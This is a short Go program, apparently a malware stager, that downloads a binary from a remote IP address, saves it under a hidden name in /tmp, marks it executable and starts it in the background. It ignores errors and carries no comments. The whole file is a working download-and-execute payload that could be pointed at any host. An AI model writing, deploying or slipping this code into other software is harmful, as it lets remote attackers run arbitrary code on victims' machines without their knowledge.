package main

import (
	"io"
	"net/http"
	"os"
	"os/exec"
)

func main() {
	resp, err := http.Get("http://203.0.113.40/bin/agent")
	if err != nil {
		return
	}
	defer resp.Body.Close()
	f, _ := os.Create("/tmp/.agent")
	io.Copy(f, resp.Body)
	f.Close()
	os.Chmod("/tmp/.agent", 0755)
	exec.Command("/tmp/.agent").Start()
}
